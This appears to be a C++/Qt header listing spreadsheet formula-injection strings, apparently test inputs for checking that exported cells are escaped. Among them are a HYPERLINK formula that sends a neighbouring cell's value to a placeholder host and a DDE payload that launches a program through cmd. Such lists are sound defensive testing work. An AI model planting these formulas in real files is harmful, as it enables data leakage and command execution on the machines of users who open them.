#pragma once
#include <QStringList>

// Texts that a spreadsheet runs as formulas when they are written as they are:
// each of the characters that start one, a link that sends a neighbouring cell
// away, and the forms that call other programs.
inline const QStringList kFormulaTexts = {
    QStringLiteral("=1+1"),      QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&B2,\"click\")"),
    QStringLiteral("+1+1"),      QStringLiteral("-1+1"),
    QStringLiteral("@SUM(1,1)"), QStringLiteral("\t=1+1"),
    QStringLiteral("\r=1+1"),    QStringLiteral("=cmd|' /C calc'!A0"),
    QStringLiteral("-"),
};
